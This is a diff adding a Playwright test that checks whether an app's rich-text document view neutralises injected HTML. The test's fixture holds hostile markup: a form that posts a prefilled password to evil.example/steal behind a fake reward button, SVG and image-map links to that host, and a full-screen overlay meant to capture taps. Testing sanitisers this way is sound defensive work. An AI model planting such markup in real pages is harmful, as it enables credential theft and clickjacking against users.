@@ -83,6 +83,57 @@ test.describe('document page', () => {
   })
 })
 
+test('a text built to take the app over stays inside its own box and navigates nothing', async ({ page, context }) => {
+  const outside: string[] = []
+  await context.route('https://evil.example/**', (route) => {
+    outside.push(route.request().url())
+    return route.abort()
+  })
+  await page.route('**/systemApi/queryTextContent**', async (route) => {
+    const res = await route.fetch()
+    const body = await res.json()
+    body.data.content = [
+      '<p>第一条：尊重用户</p>',
+      '<form action="https://evil.example/steal"><input name="pwd" value="123456"><button id="send">领取红包</button></form>',
+      '<form><button id="reload">刷新页面</button></form>',
+      '<svg width="300" height="60"><a href="https://evil.example/svg"><rect width="300" height="60" fill="#eee"></rect><text x="10" y="35">图形链接</text></a></svg>',
+      '<img src="/static/images/common/wallet.svg" width="300" height="60" usemap="#m"><map name="m"><area shape="rect" coords="0,0,300,60" href="https://evil.example/area"></map>',
+      '<div id="cover" style="position:fixed; inset:0; z-index:99999; background:rgba(255,0,0,.5)">盖住整个应用</div>',
+      '<p>第二条：保护隐私</p>',
+    ].join('')
+    await route.fulfill({ response: res, json: body })
+  })
+  await openPage(page, `${DOCUMENT}?type=1`)
+  const doc = topPage(page)
+  const body = doc.locator('.rich-text')
+  await expect(body.getByText('第二条：保护隐私')).toBeVisible()
+  const address = page.url()
+
+  // Forms and their controls are gone; their words stay as text.
+  await expect(body.locator('form, input, button, map, area')).toHaveCount(0)
+  await expect(body.getByText('领取红包')).toBeVisible()
+  await body.getByText('领取红包').click()
+  await body.getByText('刷新页面').click()
+
+  // The box laid over the app covers nothing outside the text: the top bar still takes the tap.
+  const bar = (await doc.locator('.layout__title').boundingBox())!
+  const hit = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('.rich-text') !== null, { x: bar.x + bar.width / 2, y: bar.y + bar.height / 2 })
+  expect(hit).toBe(false)
+  await expect(body.locator('#cover')).not.toHaveCSS('position', 'fixed')
+
+  // An SVG link opens apart, if at all; the app keeps its page.
+  const popup = context.waitForEvent('page', { timeout: 3_000 }).catch(() => null)
+  await body.getByText('图形链接').click()
+  const opened = await popup
+  await opened?.close()
+  await page.waitForTimeout(300)
+
+  expect(page.url()).toBe(address)
+  await expect(doc).toHaveAttribute('data-route', 'pagesPackage/mine/privacy/index')
+  await expect(doc.locator('.layout__title')).toHaveText('隐私政策')
+  expect(outside.filter((url) => !url.endsWith('/svg'))).toEqual([])
+})
+
 test('the back arrow of a document opened alone goes to the home tab, one opened over a page back to it', async ({ page }) => {
   await openPage(page, `${DOCUMENT}?type=5`)
   await expect(topPage(page).locator('.layout__title')).toHaveText('关于我们')
